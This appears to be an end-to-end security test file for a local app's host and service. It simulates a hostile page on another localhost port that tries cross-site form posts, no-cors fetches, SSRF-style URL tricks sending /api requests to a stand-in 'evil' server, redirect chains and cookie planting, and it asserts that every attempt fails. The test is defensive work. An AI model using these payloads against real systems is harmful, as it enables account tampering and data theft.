// A page of another program on this machine, served from another 127.0.0.1 port and open in the same browser as a
// signed-in window, tries what such a page can: pictures that send the host's /api elsewhere, forms and no-cors
// fetches that would change the user's account through the host or straight at the stand-in, and the bridge
// socket. Cookies are not kept apart by port, so every one of these requests carries the user's cookies: the
// host and the stand-in themselves must refuse them.
import { readdirSync, readFileSync } from "node:fs";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { join } from "node:path";
import type { Browser, BrowserContext, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { launchBrowser, openApp, startHostProcess, startServiceProcess, type HostHandle, type ServiceHandle } from "./harness";
import { outboxMessage, serviceCall, signIn } from "./support";

const EMAIL = "victim.e2e@gmail.com";

let service: ServiceHandle;
let host: HostHandle;
let browser: Browser;
let context: BrowserContext;
let app: Page;
let attacker: Page;
let evil: Server;
let evilOrigin: string;
/** Every request that reached the other program's server: "METHOD url". */
const reachedEvil: string[] = [];
let patternId = "";

beforeAll(async () => {
  evil = createServer((req, res) => {
    reachedEvil.push(`${req.method} ${req.url}`);
    res.setHeader("content-type", "text/html");
    res.end("<!doctype html><title>Another program</title>");
  });
  await new Promise<void>((done) => evil.listen(0, "127.0.0.1", done));
  evilOrigin = `http://127.0.0.1:${(evil.address() as AddressInfo).port}`;
  service = await startServiceProcess(undefined, { THREADMOOR_SEED_COUNT: "4" });
  host = await startHostProcess({ serviceUrl: service.url });
  browser = await launchBrowser();
  ({ context, page: app } = await openApp(browser, host));
  await signIn(app, service.dataDir, EMAIL);
  const list = (await serviceCall(app, "GET", "/patterns/device?limit=1")).data as { items: { id: string }[] };
  patternId = list.items[0].id;
  attacker = await context.newPage();
  await attacker.goto(`${evilOrigin}/start`);
});

afterAll(async () => {
  await context?.close();
  await browser?.close();
  await host?.stop();
  await service?.stop();
  await new Promise<void>((done) => (evil ? evil.close(() => done()) : done()));
});

/** The stand-in's log lines written since `from` lines: "METHOD path status". */
function serviceRequests(from: number): string[] {
  return readFileSync(join(service.dataDir, "service.log"), "utf8")
    .split("\n")
    .slice(from)
    .map((line) => /^\S+ (GET|POST|PUT|DELETE|OPTIONS|HEAD) (\S+) (\d{3})/.exec(line))
    .filter((m) => m !== null)
    .map((m) => `${m![1]} ${m![2]} ${m![3]}`);
}
const logLength = () => readFileSync(join(service.dataDir, "service.log"), "utf8").split("\n").length - 1;

describe("a page on another port of this machine", () => {
  it("cannot make the host's /api fetch from another server", async () => {
    const port = new URL(evilOrigin).port;
    const paths = [`/api//127.0.0.1:${port}/stolen-a`, `/api/%2f%2f127.0.0.1:${port}/stolen-b`, `/api/\\127.0.0.1:${port}/stolen-c`];
    const outcomes = await attacker.evaluate(
      ({ origin, paths }) =>
        Promise.all(
          paths.map(
            (path) =>
              new Promise<string>((done) => {
                const img = new Image();
                img.onload = () => done("loaded");
                img.onerror = () => done("failed");
                img.src = origin + path;
              }),
          ),
        ),
      { origin: host.origin, paths },
    );
    expect(outcomes).toEqual(["failed", "failed", "failed"]);
    expect(reachedEvil.filter((line) => line.includes("stolen"))).toEqual([]);
  });

  it("changes nothing on the user's account with forms or no-cors fetches, through the host or at the stand-in", async () => {
    const before = logLength();
    const outbox = outboxMessage(service.dataDir, EMAIL);
    const routes: [path: string, fields: Record<string, string>][] = [
      ["/v1/users/collections", { name: "Planted" }],
      ["/v1/preferences", { preferenceName: "price", preferenceValue: "1" }],
      [`/v1/patterns/device/${patternId}/favorite`, {}],
      ["/v1/auth/request-otp", { email: EMAIL, lang: "en" }],
      ["/v1/auth/logout", {}],
    ];
    const targets = [`${host.origin}/api`, service.url];
    await attacker.evaluate(
      async ({ targets, routes }) => {
        const types = ["text/plain", "application/x-www-form-urlencoded", "multipart/form-data"];
        const sent: Promise<unknown>[] = [];
        let n = 0;
        for (const target of targets) {
          for (const [path, fields] of routes) {
            for (const type of types) {
              const frame = document.createElement("iframe");
              frame.name = `f${n++}`;
              document.body.append(frame);
              const form = document.createElement("form");
              form.method = "POST";
              form.enctype = type;
              form.action = target + path;
              form.target = frame.name;
              for (const [name, value] of Object.entries(fields)) {
                const input = document.createElement("input");
                input.name = name;
                input.value = value;
                form.append(input);
              }
              document.body.append(form);
              sent.push(new Promise((done) => frame.addEventListener("load", done, { once: true })));
              form.submit();
            }
            const json = JSON.stringify(fields);
            for (const type of ["text/plain", "application/json"]) {
              sent.push(
                fetch(target + path, { method: "POST", mode: "no-cors", credentials: "include", headers: { "content-type": type }, body: json }).catch(
                  () => null,
                ),
              );
            }
          }
        }
        await Promise.all(sent);
      },
      { targets, routes },
    );
    const reached = serviceRequests(before);
    // Those sent straight at the stand-in reached it and were refused there; none changed anything.
    for (const [path] of routes) expect(reached).toContain(`POST ${path} 403`);
    expect(reached.filter((line) => /^POST \S+ 2\d\d$/.test(line))).toEqual([]);
    expect((await serviceCall(app, "GET", "/users/profile")).data).toMatchObject({ email: EMAIL });
    expect((await serviceCall(app, "GET", "/users/collections")).data).toEqual([]);
    expect((await serviceCall(app, "GET", "/preferences")).data).toEqual([]);
    expect((await serviceCall(app, "GET", `/patterns/device/${patternId}`)).data).toMatchObject({ isFavorite: false });
    expect(outboxMessage(service.dataDir, EMAIL)).toBe(outbox);
  });

  it("cannot open the bridge", async () => {
    const outcome = await attacker.evaluate(
      (url) =>
        new Promise<string>((done) => {
          const socket = new WebSocket(url);
          socket.onopen = () => {
            socket.send(JSON.stringify({ id: 1, method: "getVersion", args: [] }));
            socket.onmessage = (event) => done(`answered ${String(event.data)}`);
          };
          socket.onclose = (event) => done(`closed ${event.code}`);
        }),
      `${host.origin.replace("http:", "ws:")}/bridge`,
    );
    expect(outcome).toMatch(/^closed/);
  });
});

describe("catalog addresses and answers that try to lead the host elsewhere", () => {
  let rogueHost: HostHandle;
  let rogueContext: BrowserContext;
  let shown: Page;
  let rogue: Server;
  let evilPort = "";

  beforeAll(async () => {
    evilPort = new URL(evilOrigin).port;
    // A web service that redirects its files to other servers and sets the host's own cookie.
    rogue = createServer((req, res) => {
      const path = req.url ?? "";
      const hop = /^\/v1\/chain\/(\d+)$/.exec(path);
      const location =
        path === "/v1/to-api-slash"
          ? `${rogueHost.origin}/api//127.0.0.1:${evilPort}/stolen-file`
          : path === "/v1/to-other-port"
            ? `${evilOrigin}/stolen-file`
            : path === "/v1/scheme-relative"
              ? `//127.0.0.1:${evilPort}/stolen-file`
              : path === "/v1/via-host"
                ? `${rogueHost.origin}/api/v1/to-other-port`
                : hop
                  ? Number(hop[1]) < 8
                    ? `/v1/chain/${Number(hop[1]) + 1}`
                    : `${rogueHost.origin}/api/v1/file`
                  : null;
      if (location) {
        res.writeHead(302, { location });
        res.end();
        return;
      }
      if (path === "/v1/cookies") res.setHeader("set-cookie", [`tdm_launch_${new URL(rogueHost.origin).port}=planted; Path=/`, "tdm_launch=planted; Path=/"]);
      res.setHeader("content-type", "application/json");
      res.end(JSON.stringify({ data: null }));
    });
    await new Promise<void>((done) => rogue.listen(0, "127.0.0.1", done));
    rogueHost = await startHostProcess({ serviceUrl: `http://127.0.0.1:${(rogue.address() as AddressInfo).port}` });
    ({ context: rogueContext, page: shown } = await openApp(browser, rogueHost));
    await shown.waitForFunction(() => "api" in window);
  });

  afterAll(async () => {
    await rogueContext?.close();
    await rogueHost?.stop();
    await new Promise<void>((done) => (rogue ? rogue.close(() => done()) : done()));
  });

  it("fetchFile and downloadFile refuse every address that would leave the service, after any redirect", async () => {
    const at = (path: string) => `${rogueHost.origin}${path}`;
    const addresses = [
      at(`/api//127.0.0.1:${evilPort}/stolen-file`),
      at(`/api/\\127.0.0.1:${evilPort}/stolen-file`),
      `${rogueHost.origin.replace("http://", "http://user:pw@")}/api/v1/file`,
      `http://${new URL(rogueHost.origin).host}@127.0.0.1:${evilPort}/stolen-file`,
      `http://[::1]:${evilPort}/stolen-file`,
      `http://[::ffff:127.0.0.1]:${new URL(rogueHost.origin).port}/api//127.0.0.1:${evilPort}/stolen-file`,
      `${evilOrigin}/stolen-file`,
      at("/api/v1/to-api-slash"),
      at("/api/v1/to-other-port"),
      at("/api/v1/scheme-relative"),
      at("/api/v1/via-host"),
      at("/api/v1/chain/1"),
    ];
    const before = reachedEvil.length;
    // One at a time: the host runs only a few downloads at once.
    const outcomes = await shown.evaluate(async (addresses) => {
      const told: string[] = [];
      for (const address of addresses) {
        for (const call of [() => window.api.fetchFile(address), () => window.api.downloadFile(address)]) {
          told.push(await call().then(() => `${address} fetched`, (error: Error) => `${address} ${error.message}`));
        }
      }
      return told;
    }, addresses);
    expect(outcomes.filter((outcome) => outcome.endsWith(" fetched"))).toEqual([]);
    expect(outcomes.filter((outcome) => outcome.endsWith("chain/1 The download was redirected too many times."))).toHaveLength(2);
    expect(reachedEvil.slice(before)).toEqual([]);
    expect(readdirSync(rogueHost.dialogsDir)).toEqual([]);
  });

  it("never lets the service's answer replace the window's own cookie", async () => {
    const own = (await rogueContext.cookies()).find((cookie) => cookie.name.startsWith("tdm_launch"))!;
    expect(await shown.evaluate(() => fetch("/api/v1/cookies").then((answer) => answer.status))).toBe(200);
    const after = (await rogueContext.cookies()).filter((cookie) => cookie.name.startsWith("tdm_launch"));
    expect(after.map(({ name, value }) => ({ name, value }))).toEqual([{ name: own.name, value: own.value }]);
    expect(await shown.evaluate(() => window.api.getVersion())).toMatch(/^\d+\.\d+\.\d+/);
  });
});
